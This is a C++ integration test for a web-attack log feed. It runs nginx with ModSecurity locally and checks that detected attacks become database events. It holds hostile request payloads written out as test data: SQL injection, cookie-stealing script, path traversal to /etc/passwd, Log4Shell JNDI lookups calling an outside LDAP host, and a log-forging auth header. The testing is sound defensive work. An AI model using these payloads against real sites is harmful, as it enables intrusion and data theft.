// End to end with a real nginx: the test starts nginx with ModSecurity and
// the Core Rule Set, configured by the shipped snippet, on a free loopback
// port, sends attacks and harmless requests, runs web-feed --once over the
// two logs and agent-host over the queues, and reads the host's database: a
// web event of the right type for each attack, blocked, a collection event for
// the injection, a URL sample for new parameter keys and none for keys already
// seen, and nothing for a lone notice.
//
// web-feed and agent-host run inside a private /dev/shm (unshare -m, as root),
// so the queues' real names meet nobody else's.
#include <arpa/inet.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/socket.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <iomanip>
#include <memory>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>

#include "tests/support/host_sandbox.h"

namespace {

namespace fs = std::filesystem;
using namespace host_test;

const std::string kNginx = "/usr/sbin/nginx";
const std::string kModSecurityModule = "/usr/lib/nginx/modules/ngx_http_modsecurity_module.so";
const std::string kShipped = std::string(FILTER_LOG_SOURCE_DIR) + "/feeds/web/nginx/";
const std::string kWebFeed = std::string(FILTER_LOG_BINARY_DIR) + "/web-feed";

// One request as the bytes say, from the loopback address `from`; returns
// the status line's code, 0 on failure.
int Request(int port, const std::string& request, const char* from = "127.0.0.1") {
  const int fd = socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in source{};
  source.sin_family = AF_INET;
  inet_pton(AF_INET, from, &source.sin_addr);
  if (bind(fd, reinterpret_cast<sockaddr*>(&source), sizeof source) != 0) {
    close(fd);
    return 0;
  }
  sockaddr_in address{};
  address.sin_family = AF_INET;
  address.sin_port = htons(static_cast<uint16_t>(port));
  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  timeval timeout{10, 0};  // hang guard
  setsockopt(fd, SOL_SOCKET, SO_RCVTIMEO, &timeout, sizeof timeout);
  std::string response;
  if (connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0 &&
      write(fd, request.data(), request.size()) == static_cast<ssize_t>(request.size())) {
    char buffer[4096];
    ssize_t n;
    while ((n = read(fd, buffer, sizeof buffer)) > 0) response.append(buffer, n);
  }
  close(fd);
  if (response.compare(0, 9, "HTTP/1.1 ") != 0) return 0;
  return std::atoi(response.c_str() + 9);
}

std::string Get(const std::string& target, const std::string& host,
                const std::string& user_agent = "Mozilla/5.0 (X11; Linux x86_64)",
                const std::string& more_headers = "") {
  return "GET " + target + " HTTP/1.1\r\nHost: " + host + "\r\nUser-Agent: " + user_agent + "\r\n" +
         more_headers + "Connection: close\r\n\r\n";
}

std::string Replaced(std::string text, const std::string& from, const std::string& to) {
  for (size_t at = 0; (at = text.find(from, at)) != std::string::npos; at += to.size())
    text.replace(at, from.size(), to);
  return text;
}

bool Contains(const std::string& text, const std::string& part) {
  return text.find(part) != std::string::npos;
}

// nginx on the sandbox's own prefix, stopped by its pid when the test ends.
class Nginx {
 public:
  Nginx(const Sandbox& box, int port) : prefix_(box.root + "/nginx") {
    fs::create_directories(prefix_ + "/html/shop");
    fs::create_directories(prefix_ + "/logs");
    fs::create_directories(prefix_ + "/tmp");
    std::ofstream(prefix_ + "/html/index.html") << "<html>home</html>\n";
    std::ofstream(prefix_ + "/html/search.html") << "<html>search</html>\n";
    std::ofstream(prefix_ + "/html/shop/item.html") << "<html>item</html>\n";
    // The shipped files, with the paths of a site moved below the prefix.
    std::ofstream(prefix_ + "/site.conf")
        << Replaced(Replaced(ReadFile(kShipped + "halvex-web-feed.conf"), "/var/log/nginx/",
                             prefix_ + "/logs/"),
                    "/etc/halvex/nginx/modsecurity.conf", prefix_ + "/modsecurity.conf");
    std::ofstream(prefix_ + "/modsecurity.conf")
        << Replaced(ReadFile(kShipped + "modsecurity.conf"), "/var/log/nginx/", prefix_ + "/logs/");
    const std::string p = prefix_;
    std::ofstream(prefix_ + "/nginx.conf")
        << "load_module " << kModSecurityModule << ";\n"
        << "pid " << p << "/nginx.pid;\n"
        << (geteuid() == 0 ? "user root root;\n" : "") << "events { worker_connections 64; }\n"
        << "http {\n"
        << "  client_body_temp_path " << p << "/tmp/body; proxy_temp_path " << p << "/tmp/proxy;\n"
        << "  fastcgi_temp_path " << p << "/tmp/fcgi; uwsgi_temp_path " << p << "/tmp/uwsgi;\n"
        << "  scgi_temp_path " << p << "/tmp/scgi;\n"
        << "  include " << p << "/site.conf;\n"
        << "  access_log " << p << "/logs/access.log combined;\n"
        << "  server { listen 127.0.0.1:" << port << "; root " << p << "/html; }\n"
        << "}\n";
  }
  ~Nginx() { Stop(); }

  Outcome Start() {
    return RunChild(
        {kNginx, "-p", prefix_, "-c", prefix_ + "/nginx.conf", "-e", prefix_ + "/logs/error.log"},
        {}, prefix_);
  }
  // Graceful stop, so that every log line is out; waits for the pid file to go.
  void Stop() {
    const std::string pid_text = ReadFile(prefix_ + "/nginx.pid");
    const pid_t pid = static_cast<pid_t>(std::atoi(pid_text.c_str()));
    if (pid <= 0) return;
    kill(pid, SIGQUIT);
    for (int i = 0; i < 1200 && fs::exists(prefix_ + "/nginx.pid"); ++i)
      std::this_thread::sleep_for(std::chrono::milliseconds(50));
    if (fs::exists(prefix_ + "/nginx.pid")) kill(pid, SIGKILL);
    fs::remove(prefix_ + "/nginx.pid");
  }
  std::string log(const std::string& name) const { return prefix_ + "/logs/" + name; }
  std::string error_log() const { return ReadFile(log("error.log")); }

 private:
  std::string prefix_;
};

// web-feed --once over the two logs (an empty path: none) with `more`
// options, then agent-host over the queues until they are idle, inside a
// private /dev/shm; `then` is a shell line run between the two (may be
// empty).
Outcome FeedThenHost(const Sandbox& box, const std::string& audit_log,
                     const std::string& access_log, const std::vector<std::string>& more,
                     const std::string& then = "") {
  std::ofstream(box.root + "/agent.toml") << "";
  std::vector<std::pair<std::string, std::string>> env = box.env();
  env.emplace_back("HALVEX_CONFIG", box.root + "/agent.toml");
  const Outcome locations = RunChild({kIpdbBuild, "-o", box.work + "/config/other", "-"}, {},
                                     box.root, "203.0.113.0 203.0.113.255 美国\n");
  if (locations.status != 0) return locations;
  std::string options;
  for (const std::string& option : more) options += " '" + option + "'";
  const std::string script =
      "mount -t tmpfs none /dev/shm || exit 90\n"
      "\"$1\" --once --log-level info --modsec-log \"$2\" --access-log \"$3\" --state-dir \"$4\"" +
      options + " || exit 91\n" + then +
      "\nexec \"$5\" --install-dir \"$6\" --work-dir \"$7\" --db \"$8\" --run-dir \"$9\" "
      "--exit-when-idle 1500\n";
  return RunChild(
      {"/usr/bin/unshare", "-m", "/bin/sh", "-c", script, "sh", kWebFeed, audit_log, access_log,
       box.root + "/state", kAgentHost, box.app, box.work, box.db, box.root + "/run"},
      env, box.root);
}

// The same over nginx's two logs.
Outcome FeedThenHost(const Sandbox& box, const Nginx& nginx, const std::vector<std::string>& more,
                     const std::string& then = "") {
  return FeedThenHost(box, nginx.log("halvex-modsec-audit.json"), nginx.log("halvex-access.json"),
                      more, then);
}

// Prints the recorded events when the test failed.
struct ShowOnFailure {
  std::string db;
  ~ShowOnFailure() {
    if (::testing::Test::HasFailure())
      std::fprintf(
          stderr, "recorded:\n%s",
          RunChild({kAgentHost, "events", "--lang", "zh", "--db", db}, {}, "/tmp").out.c_str());
  }
};

// Fails (fatally) when a part that the tests with nginx need is missing.
void CheckNginxParts() {
  for (const std::string& file : {kNginx, kModSecurityModule, kWebFeed, kAgentHost}) {
    ASSERT_TRUE(fs::exists(file)) << file
                                  << " is missing (scripts/install-deps.sh installs "
                                     "nginx and ModSecurity; the build makes the programs)";
  }
  ASSERT_EQ(geteuid(), 0u) << "needs root: nginx as its own user and a private /dev/shm";
}

// Each test: its own sandbox and an nginx with the shipped files on a free
// port, stopped when the test ends.
class WebFeedWithNginx : public ::testing::Test {
 protected:
  void SetUp() override {
    ASSERT_NO_FATAL_FAILURE(CheckNginxParts());
    ASSERT_GT(port_, 0);
    nginx_ = std::make_unique<Nginx>(box_, port_);
    const Outcome started = nginx_->Start();
    ASSERT_EQ(started.status, 0) << "nginx did not start:\n" << started.err << nginx_->error_log();
  }

  Sandbox box_;
  const int port_ = FreePort();
  const std::string site_ = "shop.example.test:" + std::to_string(port_);
  std::unique_ptr<Nginx> nginx_;
};

TEST_F(WebFeedWithNginx, AttacksBecomeEventsAndRequestsSamples) {
  struct Sent {
    std::string request;
    int status;
  } requests[] = {
      {Get("/index.html?id=1%27%20union%20select%20password%20from%20users--", site_), 403},
      {Get("/search.html?q=%3Cscript%3Ealert(document.cookie)%3C/script%3E", site_), 403},
      {Get("/index.html", site_, "sqlmap/1.7.2#stable (https://sqlmap.org)"), 403},
      {Get("/index.html?file=../../../../etc/passwd", site_), 403},
      // A numeric Host is a lone notice: no web event.
      {Get("/index.html", "127.0.0.1:" + std::to_string(port_)), 200},
      // New keys, then the same keys again.
      {Get("/shop/item.html?page=2&lang=zh", site_), 200},
      {Get("/shop/item.html?page=3&lang=en", site_), 200},
  };
  for (const Sent& sent : requests)
    EXPECT_EQ(Request(port_, sent.request), sent.status) << sent.request << nginx_->error_log();
  nginx_->Stop();

  const Outcome run = FeedThenHost(box_, *nginx_, {});
  ASSERT_EQ(run.status, 0) << "web-feed or agent-host failed (90: no private /dev/shm, 91: "
                              "web-feed):\n"
                           << run.out << run.err;
  // Every document and line was read, none refused; the notice made no record.
  EXPECT_TRUE(Contains(run.err, "5 lines, 4 records, 4 written")) << run.err;
  EXPECT_TRUE(Contains(run.err, "7 lines, 7 records, 7 written")) << run.err;
  EXPECT_TRUE(Contains(run.err, "0 bad lines")) << run.err;

  const std::vector<DbRow> rows = ReadDatabase(box_.db);
  ShowOnFailure show{box_.db};

  // The four attacks, in the order sent, blocked.
  const auto web = RowsOf(rows, "web_events");
  ASSERT_EQ(web.size(), 4u);
  const int types[] = {8, 9, 26, 10};
  for (size_t i = 0; i < web.size(); ++i) {
    EXPECT_EQ(web[i]->number.at("type"), types[i]) << i;
    EXPECT_EQ(web[i]->number.at("result"), 0) << i;
    EXPECT_EQ(web[i]->text.at("ip"), "127.0.0.1");
    EXPECT_EQ(web[i]->text.at("host"), "shop.example.test");
    EXPECT_TRUE(Contains(web[i]->text.at("message"), Gbk("已被拦截"))) << i;
  }
  EXPECT_TRUE(Contains(web[0]->text.at("message"),
                       Gbk(" 访问 " + site_ +
                           "/index.html?id=1%27%20union%20select%20password%20from"
                           "%20users--, 触发规则：SQL Injection Attack")));
  EXPECT_TRUE(Contains(web[2]->text.at("message"), Gbk("疑似扫描器行为")));

  // The cloud centre: the forwarded web records, and a collection event for
  // the injection.
  std::vector<std::string> collection_events;
  for (const DbRow* row : RowsOf(rows, "cloud_events")) {
    const std::string& text = row->text.at("text");
    if (Contains(text, "\"operation\":\"data_collection\"")) collection_events.push_back(text);
  }
  bool injection_reported = false;
  for (const std::string& text : collection_events) {
    if (Contains(text, "union%20select") && Contains(text, "sql_fingerprint"))
      injection_reported = true;
  }
  EXPECT_TRUE(injection_reported) << collection_events.size() << " collection events";

  // URL samples: the new keys of the shop page once, not again for the same
  // keys with other values.
  int shop_samples = 0;
  for (const DbRow* row : RowsOf(rows, "url_samples")) {
    const std::string& address = row->text.at("address");
    if (!Contains(address, "/shop/item.html")) continue;
    ++shop_samples;
    EXPECT_EQ(address, site_ + "/shop/item.html?page=2&lang=zh");
  }
  EXPECT_EQ(shop_samples, 1);
}

// The summary line web-feed logs for the log `path` ("PATH: N lines, ...").
std::string SummaryOf(const std::string& err, const std::string& path) {
  const size_t at = err.find(path + ": ");
  if (at == std::string::npos) return std::string();
  return err.substr(at + path.size() + 2, err.find('\n', at) - at - path.size() - 2);
}

// The shipped Log4Shell rule: a JNDI lookup, plain or nested, in a header
// the Core Rule Set does not check for it is refused and becomes an event of
// the code-execution family carrying the lookup; a "${...}" that is no
// lookup is answered.
TEST_F(WebFeedWithNginx, Log4ShellLookupsInHeadersAreRefused) {
  const std::string probes[] = {
      Get("/index.html", site_, "${jndi:ldap://198.51.100.1:1389/a}"),
      Get("/index.html", site_, "${${lower:j}ndi:ldap://198.51.100.1/a}"),
      Get("/index.html", site_, "Mozilla/5.0", "X-Api-Version: ${jndi:dns://198.51.100.1/a}\r\n"),
  };
  for (const std::string& probe : probes)
    EXPECT_EQ(Request(port_, probe), 403) << probe << nginx_->error_log();
  EXPECT_EQ(Request(port_, Get("/index.html", site_, "shop-app/${VERSION} (build 42)")), 200);
  nginx_->Stop();

  const Outcome run = FeedThenHost(box_, *nginx_, {});
  ASSERT_EQ(run.status, 0) << run.out << run.err;
  const std::vector<DbRow> rows = ReadDatabase(box_.db);
  ShowOnFailure show{box_.db};
  const auto web = RowsOf(rows, "web_events");
  ASSERT_EQ(web.size(), 3u);
  const char* matched[] = {"${jndi: found within REQUEST_HEADERS:User-Agent",
                           "${${ found within REQUEST_HEADERS:User-Agent",
                           "${jndi: found within REQUEST_HEADERS:X-Api-Version"};
  for (size_t i = 0; i < web.size(); ++i) {
    EXPECT_EQ(web[i]->number.at("type"), 6) << i;
    EXPECT_EQ(web[i]->number.at("result"), 0) << i;
    EXPECT_TRUE(Contains(web[i]->text.at("regexMatch"), matched[i]))
        << web[i]->text.at("regexMatch");
    EXPECT_TRUE(Contains(web[i]->text.at("ruleDesc"), "Log4Shell")) << web[i]->text.at("ruleDesc");
  }
}

// Who the client is, lines nginx writes with client-chosen or missing parts,
// and request floods: X-Forwarded-For believed only from the trusted proxy
// (127.0.0.2), a Basic-authentication user "a b" and a request nginx refused
// itself read like any line, and two floods (one direct, one through the
// proxy) that give exactly one CC attack each, shown by the module as such,
// while a normal client and the proxy's own requests give none.
TEST_F(WebFeedWithNginx, ClientsFloodsAndLinesClientsShape) {
  const std::string injection = "/index.html?id=1%27%20union%20select%20password%20from%20users--";
  const char* proxy = "127.0.0.2";
  EXPECT_EQ(Request(port_, Get(injection, site_, "curl/8", "X-Forwarded-For: 6.6.6.6\r\n")), 403);
  EXPECT_EQ(
      Request(port_, Get(injection, site_, "curl/8", "X-Forwarded-For: 6.6.6.6, 203.0.113.9\r\n"),
              proxy),
      403);
  EXPECT_EQ(Request(port_, Get("/index.html", site_, "curl/8",
                               "Authorization: Basic YSBiOnNlY3JldA==\r\n")),  // "a b:secret"
            200);
  // A user with quotes and a forged time and request of its own.
  EXPECT_EQ(
      Request(port_, Get("/index.html", site_, "curl/8",
                         "Authorization: Basic "
                         "eCIgWzAxL0phbi8yMDAwOjAwOjAwOjAwICswMDAwXSAiR0VUIC9mYWtlIEhUVFAvMS4xOnB3"
                         "\r\n")),
      200);
  EXPECT_EQ(Request(port_, Get("/cgi-bin/.%2e/.%2e/.%2e/.%2e/bin/sh", site_)), 400);
  int sent = 5;
  // The floods: 150 requests each within a 60 s window whose limit is 60.
  for (int i = 0; i < 150; ++i, sent += 3) {
    EXPECT_EQ(Request(port_, Get("/index.html", site_), "127.0.0.3"), 200);
    EXPECT_EQ(
        Request(port_, Get("/index.html", site_, "curl/8", "X-Forwarded-For: 203.0.113.50\r\n"),
                proxy),
        200);
    // The proxy's own requests (a health check) are never a flood.
    EXPECT_EQ(Request(port_, Get("/index.html", site_), proxy), 200);
  }
  for (int i = 0; i < 20; ++i, ++sent)
    EXPECT_EQ(Request(port_, Get("/search.html", site_), "127.0.0.4"), 200);
  nginx_->Stop();

  // The same traffic in the combined log, read with the CC detector off.
  const std::string combined = nginx_->log("access.log");
  const Outcome run = FeedThenHost(
      box_, *nginx_, {"--trusted-proxy", proxy, "--cc-rate", "1/s", "--cc-window", "60"},
      "\"$1\" --once --log-level info --modsec-log '' --access-log " + combined +
          " --access-format combined --cc-rate 0 --state-dir \"$4\" || exit 92");
  ASSERT_EQ(run.status, 0) << "web-feed or agent-host failed (90: no private /dev/shm, 91, 92: "
                              "web-feed):\n"
                           << run.out << run.err;
  // Every line read as a request, none refused; the refused traversal too.
  const std::string all = std::to_string(sent);
  EXPECT_EQ(SummaryOf(run.err, nginx_->log("halvex-access.json")),
            all + " lines, " + all + " records, " + all +
                " written to CollectionSharedMemory, 0 bad lines (0 too long)")
      << run.err;
  EXPECT_EQ(SummaryOf(run.err, combined),
            all + " lines, " + all + " records, " + all +
                " written to CollectionSharedMemory, 0 bad lines (0 too long)")
      << run.err << ReadFile(combined);
  EXPECT_TRUE(Contains(ReadFile(combined), " - a b [")) << ReadFile(combined);
  // nginx logged the traversal it refused without a $request_uri.
  EXPECT_TRUE(Contains(ReadFile(nginx_->log("halvex-access.json")),
                       R"("request_uri":"","request":"GET /cgi-bin/.%2e/.%2e/.%2e/.%2e/bin/sh)"))
      << ReadFile(nginx_->log("halvex-access.json"));
  EXPECT_TRUE(Contains(run.err, "CC detector: " + std::to_string(sent - 150) +
                                    " requests counted, 2 floods reported"))
      << run.err;

  const std::vector<DbRow> rows = ReadDatabase(box_.db);
  ShowOnFailure show{box_.db};
  std::vector<const DbRow*> injections, floods;
  for (const DbRow* row : RowsOf(rows, "web_events")) {
    (row->number.at("type") == 0 ? floods : injections).push_back(row);
  }
  // The injections: from the untrusted peer its own address, through the
  // proxy the hop the proxy saw.
  ASSERT_EQ(injections.size(), 2u);
  EXPECT_EQ(injections[0]->text.at("ip"), "127.0.0.1");
  EXPECT_EQ(injections[0]->text.at("proxy_ip"), "");
  EXPECT_EQ(injections[0]->text.at("x_forwarded"), "6.6.6.6");
  EXPECT_EQ(injections[1]->text.at("ip"), "203.0.113.9");
  EXPECT_EQ(injections[1]->text.at("proxy_ip"), proxy);
  EXPECT_TRUE(
      Contains(injections[1]->text.at("message"), Gbk("203.0.113.9(美国) 使用代理 127.0.0.2")))
      << injections[1]->text.at("message");
  // One CC attack per flooding source, none for the others.
  ASSERT_EQ(floods.size(), 2u);
  EXPECT_EQ(floods[0]->text.at("ip"), "127.0.0.3");
  EXPECT_EQ(floods[0]->text.at("proxy_ip"), "");
  EXPECT_EQ(floods[1]->text.at("ip"), "203.0.113.50");
  EXPECT_EQ(floods[1]->text.at("proxy_ip"), proxy);
  for (const DbRow* flood : floods) {
    EXPECT_EQ(flood->number.at("result"), 0);
    EXPECT_TRUE(
        Contains(flood->text.at("message"),
                 Gbk(" 的访问已被拦截，拦截原因：request flood: 61 requests in 60 s (limit 1/s)")))
        << flood->text.at("message");
  }
  // The operator's view: a CC attack (type 0) in the module's sentence.
  const Outcome events =
      RunChild({kAgentHost, "events", "--lang", "zh", "--db", box_.db}, {}, "/tmp");
  ASSERT_EQ(events.status, 0) << events.err;
  EXPECT_TRUE(Contains(events.out,
                       "type=0 blocked ip=127.0.0.3 GET shop.example.test/index.html | "
                       "127.0.0.3() 的访问已被拦截，拦截原因：request flood: 61 requests in 60 s"))
      << events.out;
}

// An access log of another day replayed with --once --monitor: the CC
// detector goes by the log's own times, so a flood it held is found (once),
// and a client that was busy but steady is not, however fast the replay
// reads; monitoring, the flood is reported as let through.
TEST(WebFeedReplay, OldLogFloodsFoundByTheLogsOwnTimes) {
  ASSERT_TRUE(fs::exists(kWebFeed) && fs::exists(kAgentHost)) << "the build makes the programs";
  ASSERT_EQ(geteuid(), 0u) << "needs root: a private /dev/shm";
  Sandbox box;
  const std::string log = box.root + "/access.json.1";
  {
    std::ofstream out(log);
    // 2026-12-23 20:43:54 UTC on: a flood of 40 requests a second for 30 s
    // from 203.0.113.7, and 5 a second from 203.0.113.8 beside it.
    for (int ms = 0; ms < 30000; ms += 25) {
      for (const char* who : {"203.0.113.7", "203.0.113.8"}) {
        if (who[10] == '8' && ms % 200 != 0) continue;
        const int64_t at = 1798058634000 + ms;
        out << R"({"remote_addr":")" << who << R"(","host":"shop.test","server_name":"shop.test",)"
            << R"("server_port":"80","time":")" << at / 1000 << "." << std::setw(3)
            << std::setfill('0') << at % 1000 << R"(","method":"GET","request_uri":"/p?i=)" << ms
            << R"("})" << '\n';
      }
    }
  }
  const Outcome run =
      FeedThenHost(box, "", log, {"--monitor", "--cc-rate", "20", "--cc-window", "30"});
  ASSERT_EQ(run.status, 0) << "web-feed or agent-host failed (90: no private /dev/shm, 91: "
                              "web-feed):\n"
                           << run.out << run.err;
  EXPECT_TRUE(Contains(run.err, "1350 requests counted, 1 floods reported")) << run.err;
  const std::vector<DbRow> rows = ReadDatabase(box.db);
  ShowOnFailure show{box.db};
  const auto web = RowsOf(rows, "web_events");
  ASSERT_EQ(web.size(), 1u);
  EXPECT_EQ(web[0]->text.at("ip"), "203.0.113.7");
  EXPECT_EQ(web[0]->number.at("type"), 20);
  EXPECT_EQ(web[0]->number.at("result"), 1);
  EXPECT_TRUE(Contains(web[0]->text.at("message"),
                       Gbk("request flood (monitor): 601 requests in 30 s (limit 20/s)")))
      << web[0]->text.at("message");
  EXPECT_TRUE(Contains(web[0]->text.at("message"), Gbk("，未拦截。")));
}

// The shipped config file's [web_feed] section names only options web-feed
// has, and changes none of its defaults.
TEST(WebFeedConfig, ShippedSectionIsTheDefaults) {
  const Outcome shipped =
      RunChild({kWebFeed, "--config", std::string(FILTER_LOG_SOURCE_DIR) + "/etc/agent.toml",
                "--print-config"},
               {}, "/tmp");
  ASSERT_EQ(shipped.status, 0) << shipped.err;
  Sandbox box;
  std::ofstream(box.root + "/empty.toml") << "";
  const Outcome defaults =
      RunChild({kWebFeed, "--config", box.root + "/empty.toml", "--print-config"}, {}, box.root);
  ASSERT_EQ(defaults.status, 0) << defaults.err;
  EXPECT_EQ(shipped.out, defaults.out);
}

}  // namespace
